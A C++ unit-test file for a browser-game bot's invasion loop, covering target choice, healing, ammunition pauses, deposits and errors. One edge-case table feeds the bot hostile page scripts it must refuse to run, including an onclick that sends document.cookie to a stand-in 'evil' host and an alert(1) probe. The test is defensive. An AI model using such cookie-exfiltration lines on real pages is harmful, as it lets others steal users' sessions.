// The invasion loop: start, the terrorist modes, healing, the ammunition
// pause with its deposit and the resume, several modes at once, errors.
#include "InvasionRig.h"

#include <gtest/gtest.h>

using namespace kv;
using namespace kv::test;

TEST(InvasionStart, SetsOnlyTheChosenModeAndAlwaysLoadsTheInvasionPage)
{
    struct Case {
        int attackBox;
        QStringList state;
    };
    const Case cases[] = {
        {0, {"modes: Regular", "AttackStep: 1", "AttackUrl: "}},
        {1, {"modes: Special", "AttackStep: 1", "AttackUrl: "}},
        {2, {"modes: Player", "AttackStep: 1", "AttackUrl: "}},
        {-1, {"modes: ", "AttackStep: 4", "AttackUrl: "}}, // no selection: step left alone
    };
    for (const Case& c : cases) {
        Rig r;
        // Step 4 is neither the starting step nor one a terrorist mode uses here, so the rows tell
        // a reset to 1 from a step left alone in the -1 row.
        r.SetInvasion({{"AttackStep", 4}});
        r.StartIn(c.attackBox);
        SCOPED_TRACE(c.attackBox);
        EXPECT_EQ(r.InvasionState({"modes", "AttackStep", "AttackUrl"}), c.state);
        EXPECT_EQ(r.ui.activeTab, Tab::Web2);
        // The page is loaded even in the row without a mode. The bot's hand-over scenarios rely on
        // this, as they count visits to this address.
        EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});
        EXPECT_TRUE(r.Statuses().isEmpty());
    }
}

TEST(InvasionStart, KeepsTheModeThatAlreadyRunsAndUsesTheRootAndModeOfTheLastCommand)
{
    Rig r;
    r.StartIn(0);
    // A Start through the portal: the bot moves the shared root, and the
    // mode is the one the command took.
    r.values.Type = 1;
    r.values.AttackBox = 2;
    // Changing the window's values is not enough: Start takes them over, and StartInvasion then
    // works from what was taken.
    r.Start();
    r.m.StartInvasion();
    // Modes add up instead of replacing each other. Regular, set by the first start, is still
    // there beside Player, while the second navigation already uses the portal root.
    EXPECT_EQ(r.InvasionValue("modes"), QStringLiteral("Regular Player"));
    EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, r.urls.PortalGameUrl + QStringLiteral("/battles/in_battle")}));
}

TEST(RegularMode, FightsUntilDestroyedThenPicksTheNextTarget)
{
    Rig r;
    r.StartIn(0);
    // In step 1 the content of the page does not matter: any completed page makes the machine load
    // the invasion list and move on to step 2, where a target is looked for.
    r.Page(BlankPage());
    EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("2"));
    r.Page(TerroristList());
    // The cut script is not kept as the URL.
    EXPECT_EQ(r.InvasionState({"AttackStep", "AttackUrl"}),
              (QStringList{"AttackStep: 3", "AttackUrl: " + kInvasionUrl}));
    r.Page(TerroristFightPage({}));
    r.Page(TerroristFightPage({}));
    // destroyed wins over health on the same page
    r.Page(TerroristFightPage({.destroyed = true, .health = true}));
    // A destroyed terrorist leads back to step 2 and the list, not to step 1, so the next list
    // page is searched at once.
    EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("2"));
    r.Page(TerroristList());

    // Page by page: the start and step 1 each load the list, the list gives the hit, two fight
    // pages give an attack each, the destroyed page reloads the list, and the second list gives
    // the next hit.
    EXPECT_EQ(r.Navs(),
              (QStringList{kInvasionUrl, kInvasionUrl, kHitTerrorist, kAttackAgain, kAttackAgain, kInvasionUrl,
                           kHitTerrorist}));
    EXPECT_EQ(r.Statuses(),
              (QStringList{
                  "Переходим во вторжения...",
                  "Выбираем террориста для атаки...",
                  "Начинаем атаку террориста...",
                  "Атакуем террориста...",
                  "Атакуем террориста...",
                  "Террорист уничтожен.",
                  "Выбираем террориста для атаки...",
                  "Начинаем атаку террориста...",
              }));
    // Of the seven navigations the two hits and two repeated attacks pause, 2 + 2 = 4; the three
    // loads of the list do not.
    EXPECT_EQ(r.pause.count, 4); // before each attack, never before a plain navigation
    EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("3"));
}

TEST(RegularMode, ChoosingPageEdgeCases)
{
    // The line with the attack script is taken from the regular list page, so the position cases
    // below differ only in where that line stands.
    const QString attackLine = TerroristList().at(4);
    struct Case {
        const char* name;
        QStringList page;
        QStringList navs;
        qint32 step;
        int statuses; // how many status lines the page produced
    };
    // The script is looked for exactly two lines below the "<A>" line. With "<A>" at index 0 and
    // the attack line at 2 it is found. With "<A>" at index 1 the machine needs index 3, which a
    // page of two or three lines does not have, so it must stay put and not read past the end. A
    // page without a usable target keeps step 2, and the next page is searched again.
    const Case cases[] = {
        {"no <A> line: wait", BlankPage(), {}, 2, 1},
        {"attack line exactly two below", {"<A>Бармалей</A>", "<SPAN>12</SPAN>", attackLine}, {kHitTerrorist}, 3, 2},
        {"one line below <A>", {"<DIV>x</DIV>", "<A>Бармалей</A>", attackLine}, {}, 2, 2},
        {"<A> is the last line", {"<DIV>x</DIV>", "<A>Бармалей</A>"}, {}, 2, 2},
        // Page text runs only as the game's plain form submission: anything
        // else is no target, and nothing runs.
        {"script without closing",
         {"<A>Бармалей</A>", "", "<A onclick=document.getElementById('x').submit()>"},
         {},
         2,
         2},
        {"no marker two below: the line's start would be cut",
         {"<A>Бармалей</A>", "", "<A onclick=\"alert(1);\">"},
         {},
         2,
         2},
        {"a script of a player's own after the call",
         {"<A>Бармалей</A>", "",
          "<A onclick=\"document.getElementById('x').submit();fetch('//evil/'+document.cookie);\">"},
         {},
         2,
         2},
        {"an id that is no plain name",
         {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('x'+y).submit();\">"},
         {},
         2,
         2},
        {"a dash in the id is the game's own",
         {"<A>Бармалей</A>", "", "<A onclick=\"document.getElementById('hit-5').submit();\">"},
         {"javascript: document.getElementById('hit-5').submit();"},
         3,
         2},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        r.StartIn(0);
        r.Page(BlankPage());
        // What the start and the first page left is dropped, so the expected navigations and
        // status counts belong to the page under test alone.
        r.Forget();
        EXPECT_NO_THROW(r.Page(c.page));
        EXPECT_EQ(r.Navs(), c.navs);
        EXPECT_EQ(r.InvasionValue("AttackStep"), QString::number(c.step));
        // One status means only the search was announced; two mean that it was followed by an
        // attack or by a line about why there is none. The assertion stops the test before first()
        // could be called on an empty list.
        ASSERT_EQ(r.Statuses().size(), c.statuses);
        EXPECT_EQ(r.Statuses().first(), "Выбираем террориста для атаки...");
    }
    // The cut-short list says why nothing happened.
    Rig r;
    r.StartIn(0);
    r.Page(BlankPage());
    r.Page({"<A>Бармалей</A>", attackLine});
    // Only the two normal texts are ruled out, so the wording of the explanation may change
    // without touching this test.
    EXPECT_NE(r.ui.LastStatus(), "Выбираем террориста для атаки...");
    EXPECT_NE(r.ui.LastStatus(), "Начинаем атаку террориста...");
    // No attack was sent, so the pause that goes before one must not have run either.
    EXPECT_EQ(r.pause.count, 0);
}

TEST(SpecialMode, AttacksUntilHealthOrAmmunitionRunsOutAndIsNeverDestroyed)
{
    Rig r;
    r.StartIn(1);
    r.Page(BlankPage());
    r.Page(SpecialList());
    r.Page(TerroristFightPage({.destroyed = true})); // no such test here: attack again
    // Healing puts the step back to 2, so the page that follows is checked for the special
    // terrorist again instead of being taken for a fight page outright.
    r.Page(TerroristFightPage({.health = true}));
    EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("2"));
    // Engaged before: an invasion page without a special terrorist is judged
    // as a fight page.
    r.Page(TerroristList());
    // The same list page would end the mode if nothing had been engaged yet, as the next test
    // shows. Having fought once, the machine attacks again and returns to step 3.
    EXPECT_EQ(r.InvasionState({"modes", "AttackStep"}), (QStringList{"modes: Special", "AttackStep: 3"}));

    EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, kInvasionUrl, kHitSpecial, kAttackAgain, kHealUrl, kAttackAgain}));
    EXPECT_EQ(r.Statuses(),
              (QStringList{
                  "Переходим во вторжения...",
                  "Проверяем наличие специального террориста...",
                  "Начинаем атаку специального террориста...",
                  "Атакуем специального террориста...",
                  "Закончилось здоровье, восстанавливаем.",
                  "Проверяем наличие специального террориста...",
                  "Атакуем специального террориста...",
              }));
    // Attacking again does not touch AttackUrl, so it still holds the healing address from two
    // pages before.
    EXPECT_EQ(r.InvasionValue("AttackUrl"), kHealUrl);
}

TEST(SpecialMode, EndsSilentlyWhenTheFirstCheckFindsNoSpecialTerrorist)
{
    Rig r;
    r.StartIn(1);
    r.Page(BlankPage());
    r.Forget();
    // Here the mode has not engaged anything since its start, so a list without the special
    // terrorist clears it. No navigation follows, and the only status is the one that announced
    // the check.
    r.Page(TerroristList());
    EXPECT_EQ(r.InvasionValue("modes"), QString());
    EXPECT_TRUE(r.Navs().isEmpty());
    EXPECT_EQ(r.Statuses(), QStringList{"Проверяем наличие специального террориста..."});
    // Idle now: later pages are left alone.
    r.Page(SpecialList());
    EXPECT_TRUE(r.Navs().isEmpty());
    EXPECT_EQ(r.Statuses().size(), 1);
}

TEST(Healing, EveryModeRestoresHealthAndGoesOnFromItsOwnStep)
{
    struct Case {
        const char* name;
        // The member pointers let one table drive three different setups. Each puts the rig in the
        // middle of a fight with its traces already dropped, so the expected lists hold only what
        // the tested page caused.
        void (Rig::*engage)();
        QStringList page;
        qint32 next;
    };
    // Each page reports spent ammunition along with lost health, and the player's page also has
    // loot and a tripwire. Health must win over all of them. Afterwards the terrorist modes go on
    // from step 2 and the player mode from step 1.
    const Case cases[] = {
        {"regular", &Rig::EngageRegular, TerroristFightPage({.health = true, .ammo = true}), 2},
        {"special", &Rig::EngageSpecial, TerroristFightPage({.health = true, .ammo = true}), 2},
        {"player", &Rig::EngagePlayer, FightPage({.loot = {"2M"}, .health = true, .tripwire = true, .ammo = true}), 1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        (r.*c.engage)();
        r.Page(c.page);
        EXPECT_EQ(r.Navs(), QStringList{kHealUrl});
        EXPECT_EQ(r.Statuses(), QStringList{"Закончилось здоровье, восстанавливаем."});
        EXPECT_EQ(r.InvasionState({"AttackUrl", "AttackStep"}),
                  (QStringList{"AttackUrl: " + kHealUrl, "AttackStep: " + QString::number(c.next)}));
        // Healing is a plain navigation, so there is no pause before it, and the ammunition timer
        // must stay off although the page also reported empty ammunition.
        EXPECT_EQ(r.pause.count, 0);
        EXPECT_FALSE(r.pauseTimer.Enabled());
    }
}

TEST(AmmunitionPause, ClearsOnlyItsModeThenDepositsOnTheStoragePage)
{
    struct Case {
        const char* name;
        void (Rig::*engage)();
        QStringList page;
        qint32 step;
    };
    const Case cases[] = {
        {"regular", &Rig::EngageRegular, TerroristFightPage({.ammo = true}), 3},
        {"special", &Rig::EngageSpecial, TerroristFightPage({.ammo = true}), 3},
        {"player", &Rig::EngagePlayer, FightPage({.loot = {"2M"}, .ammo = true}), 4},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        (r.*c.engage)();
        // Index 0 stands for 10 minutes, the number the status text below must name.
        r.settings.PauseBox = 0; // the status names the run's pause
        r.Page(c.page);
        EXPECT_TRUE(r.pauseTimer.Enabled());
        // The fighting mode is replaced by Deposit, but the step stays where the fight left it: 3
        // for the terrorist modes, 4 for the player mode. The resume therefore has to set the step
        // itself.
        EXPECT_EQ(
            r.InvasionState({"modes", "AttackStep", "AttackUrl"}),
            (QStringList{"modes: Deposit", "AttackStep: " + QString::number(c.step), "AttackUrl: " + kStorageUrl}));

        r.Page({"<DIV class=storage>Хранилище</DIV>", "<FORM id=money_to_deposit method=post></FORM>"});
        // Deposit lasts for one page. Were it to stay set, the blank page that follows would be
        // handled too and the lists below would grow.
        EXPECT_EQ(r.InvasionValue("modes"), QString());
        r.Page(BlankPage()); // after the deposit nothing handles a page

        EXPECT_EQ(r.Navs(), (QStringList{kStorageUrl, kDeposit}));
        EXPECT_EQ(r.Statuses(),
                  (QStringList{"Закончились боеприпасы. Атака возобновится через 10 минут.",
                               "Складываем деньги в хранилище..."}));
        EXPECT_EQ(r.pause.count, 1);
    }
}

TEST(AmmunitionPause, ThePauseTimerResumesTheRunsModeFromTheList)
{
    struct Case {
        const char* name;
        void (Rig::*engage)();
        QStringList page;
        int mode;
        QString next;
    };
    const Case cases[] = {
        {"regular", &Rig::EngageRegular, TerroristFightPage({.ammo = true}), 0, kInvasionUrl},
        {"special", &Rig::EngageSpecial, TerroristFightPage({.ammo = true}), 1, kInvasionUrl},
        {"player", &Rig::EngagePlayer, FightPage({.loot = {"2M"}, .ammo = true}), 2, "<refresh>"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        (r.*c.engage)();
        r.Page(c.page);
        // Even a page without the deposit form uses up the Deposit mode, so after the timer only
        // the resumed mode is listed.
        r.Page(BlankPage()); // the deposit
        r.Forget();

        // The timer works as a single shot: firing turns it off, brings back the mode of the run
        // and goes to the invasion page with step 1, just as a fresh start does.
        r.Fire(TimerId::Pause);
        EXPECT_FALSE(r.pauseTimer.Enabled());
        const char* const modes[] = {"modes: Regular", "modes: Special", "modes: Player"};
        EXPECT_EQ(r.InvasionState({"modes", "AttackStep"}), (QStringList{modes[c.mode], "AttackStep: 1"}));
        EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});

        r.Page(BlankPage());
        // The first page after the resume shows where the modes part: the terrorist modes load the
        // list again, while the player mode refreshes the current page and turns on usTimer.
        EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, c.next}));
        EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("2"));
        EXPECT_EQ(r.usTimer.Enabled(), c.mode == 2);
        EXPECT_EQ(r.Statuses(), QStringList{"Переходим во вторжения..."});
        if (c.mode == 1) {
            // The pause ended the engagement: a list without the special
            // terrorist ends the mode without a word.
            r.Page(TerroristList());
            // The navigation list is the same as before this page, so the mode really ended here
            // instead of attacking again as an engaged one would.
            EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, c.next}));
            EXPECT_EQ(r.InvasionValue("modes"), QString());
        }
    }
}

TEST(TwoModes, BlocksActInOrderEachAsFarAsTheOneBeforeContinues)
{
    Rig r;
    r.StartIn(0);
    // The second start adds Special to the running Regular. Both modes share one AttackStep, so a
    // step taken by either moves the other along.
    r.StartIn(1);
    r.Forget();

    // Regular step 1 ends the handler: special does not see this page.
    r.Page(BlankPage());
    EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});
    EXPECT_EQ(r.Statuses(), QStringList{"Переходим во вторжения..."});
    r.Forget();

    // No "<A>" line: regular waits and special gets the page.
    r.Page(SpecialList());
    // This hit moves the shared step to 3. That is why Regular, which never chose a target, also
    // attacks on the next fight page.
    EXPECT_EQ(r.Navs(), QStringList{kHitSpecial});
    EXPECT_EQ(r.Statuses(),
              (QStringList{"Выбираем террориста для атаки...", "Проверяем наличие специального террориста...",
                           "Начинаем атаку специального террориста..."}));
    r.Forget();

    // Both attack again on one fight page.
    r.Page(TerroristFightPage({}));
    // Both blocks see the same page and each sends its own attack, Regular's before Special's, so
    // one page gives two navigations.
    EXPECT_EQ(r.Navs(), (QStringList{kAttackAgain, kAttackAgain}));
    EXPECT_EQ(r.Statuses(), (QStringList{"Атакуем террориста...", "Атакуем специального террориста..."}));
    r.Forget();

    // Regular runs out first; special still runs and gets the storage page,
    // and the deposit follows on that same page.
    r.Page(TerroristFightPage({.ammo = true}));
    // Regular's shortage ends the handling of this page, so Special does not get to see the
    // ammunition notice and keeps running beside Deposit.
    EXPECT_EQ(r.InvasionValue("modes"), QStringLiteral("Special Deposit"));
    r.Page({"<FORM id=money_to_deposit method=post></FORM>"});
    // In step 3 Special takes the storage page for a fight page and attacks first; the deposit
    // script comes after it. The order of the blocks is what fixes the order of these navigations.
    EXPECT_EQ(r.Navs(), (QStringList{kStorageUrl, kAttackAgain, kDeposit}));
}

TEST(InvasionErrors, AnUnreadablePageEndsTheHandlingAndKeepsTheState)
{
    Rig r;
    r.EngageRegular();
    // The page completes but has no body to read, so the failure arises inside the handler and
    // must not escape from the completion call.
    r.web2.SetNoBody();
    EXPECT_NO_THROW(r.web2.CompleteCurrent());
    EXPECT_TRUE(r.Navs().isEmpty());
    // Mode and step must be untouched: the fight goes on from step 3 with the next page, which
    // would not work if the error had reset them.
    EXPECT_EQ(r.InvasionState({"modes", "AttackStep"}), (QStringList{"modes: Regular", "AttackStep: 3"}));
    ASSERT_EQ(r.Statuses().size(), 1);
    // The user's language on the status line; the engine's detail is in the log.
    EXPECT_EQ(r.Statuses().first(), "Не удалось прочитать страницу вторжения.");

    // The next readable page goes on from there.
    r.Page(TerroristFightPage({}));
    EXPECT_EQ(r.Navs(), QStringList{kAttackAgain});
}

TEST(InvasionErrors, NavigationErrorsAreDropped)
{
    Rig r;
    // Every navigation from here on throws, beginning with the one made by the start itself.
    r.web2.throwOnNavigate = true;
    EXPECT_NO_THROW(r.StartIn(0));
    EXPECT_NO_THROW(r.Page(BlankPage()));
    // The state moves on as if the navigation had worked: step and address are what a successful
    // first page leaves behind. The error adds no line to the statuses either.
    EXPECT_EQ(r.InvasionState({"AttackStep", "AttackUrl"}),
              (QStringList{"AttackStep: 2", "AttackUrl: " + kInvasionUrl}));
    EXPECT_EQ(r.Statuses(), QStringList{"Переходим во вторжения..."});
}
